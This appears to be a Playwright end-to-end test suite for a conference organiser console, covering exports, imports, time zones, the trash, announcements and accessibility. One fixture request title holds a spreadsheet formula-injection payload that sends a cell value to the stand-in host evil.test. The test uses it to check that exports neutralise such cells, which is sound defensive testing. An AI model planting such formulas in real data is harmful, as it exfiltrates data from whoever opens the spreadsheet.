import { readFileSync } from 'node:fs';
import AxeBuilder from '@axe-core/playwright';
import type { Browser, BrowserContext, Download, Page } from '@playwright/test';
import type { RunningBackend, Scenario, ScenarioItem } from 'backend';
import { expect, test } from './fixtures';
import { signInToConsole } from './console_sign_in';
import { shownNotifications, signInForPush } from './push_device';
import { event, kAttendee, kThreeDays, makeScenario, room, speaker } from './scenarios';

const kOrganiser = 'org@menvora.test';

const kSneakyRequest: ScenarioItem = {
  _id: 'request-sneaky',
  _createdDate: '2026-06-15T07:00:00.000Z',
  _lastUpdatedDate: '2026-06-15T07:00:00.000Z',
  title: '=HYPERLINK("http://evil.test/?"&A1,"Urgent: open me")',
  body: 'Müller and 李伟 say hello',
  requestType: ['request-type-1'],
  requestor: [kAttendee.id],
  status: 'Open',
  adminResponse: null,
};

/** A Leipzig conference, its clock named, with an opening at 10:00 and a speaker booked twice. */
function deskScenario(): Scenario {
  const base = makeScenario({
    conference: kThreeDays,
    rooms: [room('room-birch', 'Birch Room'), room('room-oak', 'Oak Room')],
    speakers: [speaker({ id: 'speaker-ines', name: 'Ines Harbour' })],
    schedule: [
      event({
        id: 'event-opening',
        name: 'Opening',
        from: '2026-06-15T10:00:00+02:00',
        to: '2026-06-15T10:30:00+02:00',
        rooms: ['room-birch'],
        speakers: ['speaker-ines'],
      }),
      event({
        id: 'event-panel',
        name: 'Harbour panel',
        from: '2026-06-15T10:15:00+02:00',
        to: '2026-06-15T11:00:00+02:00',
        rooms: ['room-oak'],
        speakers: ['speaker-ines'],
      }),
      event({
        id: 'event-lunch-1',
        name: 'Lunch',
        from: '2026-06-15T12:00:00+02:00',
        to: '2026-06-15T13:00:00+02:00',
        rooms: ['room-oak'],
      }),
      event({
        id: 'event-lunch-2',
        name: 'Lunch',
        from: '2026-06-16T12:00:00+02:00',
        to: '2026-06-16T13:00:00+02:00',
        rooms: ['room-birch'],
      }),
    ],
  });
  const [conference] = base.collections.default ?? [];
  return {
    ...base,
    organisers: [kOrganiser],
    collections: {
      ...base.collections,
      default: [{ ...conference, timeZone: 'Europe/Berlin' }],
      requests: [kSneakyRequest],
    },
  };
}

test.use({ now: '2026-06-15T10:00:00+02:00', scenario: deskScenario() });

/** The organiser's window, opened from New York, signed in to the console by code. */
async function openConsole(
  browser: Browser,
  backend: RunningBackend,
  viewport = { width: 1280, height: 800 },
): Promise<Page> {
  const desk: BrowserContext = await browser.newContext({
    viewport,
    timezoneId: 'America/New_York',
    locale: 'en-US',
    acceptDownloads: true,
  });
  const page = await desk.newPage();
  await signInToConsole(page, backend, kOrganiser);
  return page;
}

async function downloaded(download: Download): Promise<string> {
  const path = await download.path();
  return readFileSync(path, 'utf8');
}

const fixture = (name: string) =>
  readFileSync(new URL(`../console/test/fixtures/${name}`, import.meta.url));

test('exports write names, a byte order mark and no cell a spreadsheet would run', async ({
  browser,
  backend,
}) => {
  const organiser = await openConsole(browser, backend);
  try {
    await organiser.getByRole('menuitem', { name: 'Requests' }).click();
    await expect(organiser.getByRole('cell', { name: /HYPERLINK/ })).toBeVisible();
    const [requests] = await Promise.all([
      organiser.waitForEvent('download'),
      organiser.getByRole('button', { name: 'Export' }).click(),
    ]);
    const text = await downloaded(requests);
    expect(text.startsWith('\uFEFFSent,Title,Type,From,E-mail,Status,Message,Answer\r\n')).toBe(
      true,
    );
    // On the conference's clock (09:00 in Berlin), not New York's, and named, not by id.
    expect(text).toContain(
      `2026-06-15 09:00,"'=HYPERLINK(""http://evil.test/?""&A1,""Urgent: open me"")",Other,${kAttendee.name},${kAttendee.email},Open,Müller and 李伟 say hello,`,
    );
    expect(text).not.toContain(kAttendee.id);
  } finally {
    await organiser.context().close();
  }
});

test('an Excel file in Windows-1252 with German headers imports every name, phone and press flag, and a re-import skips those registered', async ({
  browser,
  backend,
}) => {
  const organiser = await openConsole(browser, backend);
  try {
    await organiser.getByRole('menuitem', { name: 'Attendees' }).click();
    await organiser.getByRole('link', { name: 'Import CSV' }).click();
    const choose = () =>
      organiser.locator('input[type="file"]').setInputFiles({
        name: 'anmeldungen.csv',
        mimeType: 'text/csv',
        buffer: fixture('excel_de_cp1252.csv'),
      });
    await choose();
    const preview = organiser.getByRole('alert').filter({ hasText: 'anmeldungen.csv' });
    await expect(preview).toContainText('anmeldungen.csv: 4 new attendees.');
    await expect(preview).toContainText('read as Windows-1252');
    await expect(preview).toContainText('These columns are not imported: "Firma".');
    await preview.getByRole('button', { name: 'Import' }).click();
    await expect(
      organiser.getByText('Imported from anmeldungen.csv: 4 new attendees.'),
    ).toBeVisible();
    expect((await backend.attendees()).map((attendee) => attendee.name)).toEqual(
      expect.arrayContaining([
        'Siobhán Müller',
        'Jürgen Weiß',
        'Renée "Nini" Façade',
        'Šárka Novák',
      ]),
    );

    // The same file again: refused while registered attendees are refused, then skipped.
    await choose();
    await expect(
      organiser.getByRole('alert').filter({ hasText: 'Nothing was imported' }),
    ).toContainText('Line 2: siobhan@example.ie is already registered');
    await organiser.getByRole('radio', { name: 'Skip existing' }).check();
    await expect(
      organiser.getByText(
        'anmeldungen.csv: 0 new attendees, 4 already registered left as they are.',
      ),
    ).toBeVisible();

    await organiser.getByRole('menuitem', { name: 'Attendees' }).click();
    const siobhan = organiser.getByRole('row', { name: /Siobhán Müller/ });
    await expect(siobhan).toContainText('+353 1 234');
    await expect(siobhan.getByRole('checkbox', { name: 'Press: Siobhán Müller' })).toBeChecked();
  } finally {
    await organiser.context().close();
  }
});

test("times are shown and typed on the conference's clock when the console is opened elsewhere", async ({
  browser,
  backend,
}) => {
  const organiser = await openConsole(browser, backend);
  try {
    await organiser.getByRole('menuitem', { name: 'Events' }).click();
    const opening = organiser.getByRole('row', { name: /Opening/ });
    await expect(opening).toContainText('Mon 15 Jun 2026, 10:00 CEST');
    await expect(opening).toContainText('Mon 15 Jun 2026, 10:30 CEST');
    await opening.getByRole('cell', { name: 'Opening' }).click();
    const start = organiser.getByLabel('Start (Europe/Berlin)');
    await expect(start).toHaveValue('2026-06-15T10:00');
    const warning = organiser.getByText(
      'Ines Harbour is also in “Harbour panel” at Mon 15 Jun 2026, 10:15 CEST (Oak Room).',
    );
    await expect(warning).toBeVisible();
    await start.fill('2026-06-15T11:00');
    await organiser.getByLabel('End (Europe/Berlin)').fill('2026-06-15T11:30');
    // From 11:00 it follows the panel, which ends then: the warning goes.
    await expect(warning).toBeHidden();
    await organiser.getByRole('button', { name: 'Save' }).click();
    await expect(organiser.getByText('Element updated')).toBeVisible();
    await expect(organiser.getByRole('row', { name: /Opening/ })).toContainText('11:00 CEST');

    await organiser.getByRole('menuitem', { name: 'Day view' }).click();
    await expect(
      organiser.getByText('Times are in the conference’s time zone, Europe/Berlin.'),
    ).toBeVisible();
    await expect(organiser.getByRole('link', { name: /11:00–11:30 Opening/ })).toBeVisible();
    await expect(organiser.getByText(/Ines Harbour is in two places at once/)).toBeHidden();
  } finally {
    await organiser.context().close();
  }
});

test('a selection of events goes to the trash, out of the app, and comes back with Undo or from the Trash page', async ({
  page,
  browser,
  backend,
}) => {
  const organiser = await openConsole(browser, backend);
  try {
    await organiser.getByRole('menuitem', { name: 'Events' }).click();
    const lunches = organiser.getByRole('row', { name: /Lunch/ });
    await expect(lunches).toHaveCount(2);
    for (const row of await lunches.all()) await row.getByRole('checkbox').check();
    await organiser.getByRole('button', { name: 'Move to trash' }).click();
    // Events are asked about: a cancellation sent to their starrers is not undone.
    const asked = organiser.getByRole('dialog', { name: 'Move 2 events to the trash?' });
    await expect(asked).toContainText(
      'The attendees who starred them are told they are cancelled.',
    );
    await asked.getByRole('button', { name: 'Move to trash' }).click();
    await expect(organiser.getByText('2 events moved to the trash')).toBeVisible();
    await expect(lunches).toHaveCount(0);
    await organiser.getByRole('button', { name: 'Undo' }).click();
    await expect(organiser.getByText('2 items put back')).toBeVisible();
    await expect(lunches).toHaveCount(2);

    await organiser
      .getByRole('row', { name: /Opening/ })
      .getByRole('checkbox')
      .check();
    await organiser.getByRole('button', { name: 'Move to trash' }).click();
    await organiser.getByRole('dialog').getByRole('button', { name: 'Move to trash' }).click();
    await expect(organiser.getByText('1 event moved to the trash')).toBeVisible();
  } finally {
    await organiser.context().close();
  }

  // The attendee's programme no longer has it.
  const read = await page.request.get(
    `${backend.origin}/api/public/collection/schedule/items/event-opening`,
  );
  expect(read.status()).not.toBe(200);

  const again = await openConsole(browser, backend);
  try {
    await again.getByRole('menuitem', { name: 'Trash' }).click();
    await again.getByRole('button', { name: 'Put back Opening' }).click();
    await expect(again.getByText('“Opening” put back')).toBeVisible();
    await again.getByRole('menuitem', { name: 'Events' }).click();
    await expect(again.getByRole('row', { name: /Opening/ })).toBeVisible();
  } finally {
    await again.context().close();
  }
});

test('an announcement names its event by day, time and room, and one to everyone is sent only once confirmed', async ({
  browser,
  backend,
}) => {
  const organiser = await openConsole(browser, backend);
  try {
    await organiser.getByRole('menuitem', { name: 'Announcements' }).click();
    await organiser.getByLabel('Title').fill('Lunch moved');
    await organiser.getByLabel('Message').fill('Lunch is in the Oak Room today.');
    await organiser.getByRole('combobox', { name: /Event it names/ }).fill('Lunch');
    await expect(organiser.getByRole('option')).toHaveText([
      'Lunch · Mon 15 Jun 2026, 12:00 CEST · Oak Room',
      'Lunch · Tue 16 Jun 2026, 12:00 CEST · Birch Room',
    ]);
    await organiser.getByRole('option', { name: /Mon 15 Jun/ }).click();
    await organiser.getByRole('button', { name: 'Send', exact: true }).click();
    const dialog = organiser.getByRole('dialog', { name: 'Send to everyone?' });
    await expect(dialog).toBeVisible();
    await dialog.getByRole('button', { name: 'Cancel' }).click();
    await expect(organiser.getByText('Nothing sent yet.')).toBeVisible();
    await organiser.getByRole('button', { name: 'Send', exact: true }).click();
    await dialog.getByRole('button', { name: 'Send to everyone' }).click();
    await expect(organiser.getByText(/Announcement sent/)).toBeVisible();
    await expect(organiser.getByRole('cell', { name: 'Lunch moved' })).toBeVisible();
  } finally {
    await organiser.context().close();
  }
});

for (const viewport of [
  { width: 1280, height: 800 },
  { width: 768, height: 1024 },
]) {
  test(`the console's pages pass axe and fit without scrolling sideways at ${viewport.width}×${viewport.height}`, async ({
    browser,
    backend,
  }) => {
    const organiser = await openConsole(browser, backend, viewport);
    try {
      const failures: string[] = [];
      const screens: [string, string][] = [
        ['Conference', 'Time zone'],
        ['Events', 'Opening'],
        ['Day view', 'Ines Harbour is in two places at once'],
        ['Rooms', 'Oak Room'],
        ['Speakers', 'Speakers'],
        ['Import schedule', 'Sync from URL'],
        ['Galleries', 'Nothing here yet.'],
        ['Attendees', kAttendee.email],
        ['Requests', 'Urgent'],
        ['Health reports', 'No attendee has reported a test yet.'],
        ['Announcements', 'New announcement'],
        ['Audit log', 'No organiser has changed anything yet.'],
        ['Trash', 'The trash is empty.'],
        ['Organisers', 'Leave'],
      ];
      for (const [entry, shown] of screens) {
        await organiser.getByRole('menuitem', { name: entry }).click();
        // Away from the folded menu, whose hover tooltips are no part of the page.
        await organiser.mouse.move(viewport.width - 10, viewport.height - 10);
        await expect(organiser.getByText(shown).first()).toBeVisible();
        const result = await new AxeBuilder({ page: organiser }).analyze();
        for (const violation of result.violations) {
          for (const node of violation.nodes) {
            failures.push(`${entry}: ${violation.id} at ${node.target.join(' ')}`);
          }
        }
        const sideways = await organiser.evaluate(
          () => document.documentElement.scrollWidth > document.documentElement.clientWidth,
        );
        if (sideways) failures.push(`${entry}: the page scrolls sideways`);
      }
      await organiser.getByRole('menuitem', { name: 'Requests' }).click();
      await expect(organiser.getByRole('columnheader', { name: /status/i })).toBeInViewport();
      await organiser.getByRole('menuitem', { name: 'Attendees' }).click();
      await expect(organiser.getByRole('columnheader', { name: /press/i })).toBeInViewport();
      expect(failures).toEqual([]);
    } finally {
      await organiser.context().close();
    }
  });
}

test('an announcement scheduled for later waits in its list until it is cancelled', async ({
  browser,
  backend,
}) => {
  // Ten days from the real clock (the backend's), on the conference's wall clock.
  const parts = new Intl.DateTimeFormat('en-CA', {
    timeZone: 'Europe/Berlin',
    year: 'numeric',
    month: '2-digit',
    day: '2-digit',
  }).format(new Date(Date.now() + 10 * 86_400_000));
  const organiser = await openConsole(browser, backend);
  try {
    await organiser.getByRole('menuitem', { name: 'Announcements' }).click();
    await organiser.getByLabel('Title').fill('Closing party');
    await organiser.getByLabel('Message').fill('Starts at eight in the foyer.');
    await organiser.getByRole('radio', { name: 'Press attendees' }).check();
    await organiser.getByRole('checkbox', { name: 'Send later' }).check();
    await organiser.getByLabel('Send at (Europe/Berlin)').fill(`${parts}T19:30`);
    await organiser.getByRole('button', { name: 'Schedule' }).click();
    await expect(organiser.getByText(/Announcement scheduled for .* 19:30 CES?T\./)).toBeVisible();
    const waiting = organiser.getByRole('table', { name: 'Scheduled announcements' });
    await expect(waiting.getByRole('row', { name: /Closing party/ })).toContainText('19:30');
    await expect(organiser.getByText('Nothing sent yet.')).toBeVisible();
    await waiting.getByRole('button', { name: 'Cancel' }).click();
    await expect(organiser.getByText('Scheduled announcement cancelled')).toBeVisible();
    await expect(waiting).toHaveCount(0);
  } finally {
    await organiser.context().close();
  }
});

test.describe('a conference that names no time zone', () => {
  test.use({
    scenario: { ...makeScenario({ conference: kThreeDays }), organisers: [kOrganiser] },
  });

  test("says the browser's zone stands in, until the organiser sets the conference's", async ({
    browser,
    backend,
  }) => {
    const organiser = await openConsole(browser, backend);
    try {
      await organiser.getByRole('menuitem', { name: 'Day view' }).click();
      await expect(
        organiser.getByText(
          'The conference names no time zone: times are in this browser’s zone, America/New_York.',
        ),
      ).toBeVisible();
      await organiser.getByRole('menuitem', { name: 'Conference' }).click();
      await organiser.getByRole('combobox', { name: 'Time zone' }).fill('Europe/Ber');
      await organiser.getByRole('option', { name: 'Europe/Berlin' }).click();
      await organiser.getByRole('button', { name: 'Save' }).click();
      await expect(organiser.getByText('Element updated')).toBeVisible();
      await expect(organiser.getByLabel('Start (Europe/Berlin)')).toHaveValue('2026-06-14T09:00');
      await organiser.getByRole('menuitem', { name: 'Day view' }).click();
      await expect(
        organiser.getByText('Times are in the conference’s time zone, Europe/Berlin.'),
      ).toBeVisible();
    } finally {
      await organiser.context().close();
    }
  });
});

test('a selection of events is moved to one room and shifted in time together', async ({
  browser,
  backend,
}) => {
  const organiser = await openConsole(browser, backend);
  try {
    await organiser.getByRole('menuitem', { name: 'Events' }).click();
    const lunches = organiser.getByRole('row', { name: /Lunch/ });
    await expect(lunches).toHaveCount(2);
    for (const row of await lunches.all()) await row.getByRole('checkbox').check();
    await organiser.getByRole('button', { name: 'Shift time' }).click();
    await organiser.getByLabel('Minutes (negative moves earlier)').fill('-30');
    await organiser.getByRole('button', { name: 'Shift', exact: true }).click();
    await expect(organiser.getByText('2 events moved by -30 minutes')).toBeVisible();
    await expect(lunches.first()).toContainText('Mon 15 Jun 2026, 11:30 CEST');
    await expect(lunches.last()).toContainText('Tue 16 Jun 2026, 11:30 CEST');

    await organiser.getByRole('button', { name: 'Change room' }).click();
    await organiser.getByLabel('Room').click();
    await organiser.getByRole('option', { name: 'Birch Room' }).click();
    await organiser.getByRole('button', { name: 'Move', exact: true }).click();
    await expect(organiser.getByText('2 events moved')).toBeVisible();
    for (const row of await lunches.all()) await expect(row).toContainText('Birch Room');
  } finally {
    await organiser.context().close();
  }
});

test.describe('an event that an attendee starred', () => {
  const base = deskScenario();
  test.use({
    permissions: ['notifications'],
    scenario: {
      ...base,
      collections: {
        ...base.collections,
        agenda: [{ user: [kAttendee.id], event: ['event-lunch-1'] }],
      },
    },
  });

  test('is moved without a push when the alerts are held, and with one when they are not', async ({
    page,
    browser,
    backend,
  }) => {
    await signInForPush(page, backend);
    const organiser = await openConsole(browser, backend);
    try {
      await organiser.getByRole('menuitem', { name: 'Events' }).click();
      const lunch = organiser.getByRole('row', { name: /Lunch.*Mon 15 Jun/ });
      await lunch.getByRole('cell', { name: 'Lunch' }).click();
      await expect(organiser.getByRole('banner')).toContainText('Event Lunch');
      await expect(organiser.getByText(/^1 attendee starred this event/)).toBeVisible();
      await organiser.getByLabel('Hold the alerts').check();
      await organiser.getByLabel('Start (Europe/Berlin)').fill('2026-06-15T12:30');
      await organiser.getByLabel('End (Europe/Berlin)').fill('2026-06-15T13:30');
      await organiser.getByRole('button', { name: 'Save' }).click();
      await expect(organiser.getByText('Element updated')).toBeVisible();
      await expect(lunch).toContainText('12:30 CEST');

      // The list's room change, unheld, is the one move the attendee hears of.
      await lunch.getByRole('checkbox').check();
      await organiser.getByRole('button', { name: 'Change room' }).click();
      await organiser.getByLabel('Room').click();
      await organiser.getByRole('option', { name: 'Birch Room' }).click();
      await expect(organiser.getByLabel('Hold the alerts')).not.toBeChecked();
      await organiser.getByRole('button', { name: 'Move', exact: true }).click();
      await expect(organiser.getByText('1 event moved')).toBeVisible();
    } finally {
      await organiser.context().close();
    }
    await expect
      .poll(() => shownNotifications(page))
      .toEqual([
        expect.objectContaining({
          title: 'Programme change',
          body: 'Moved to 12:30, Birch Room: Lunch',
        }),
      ]);
  });
});
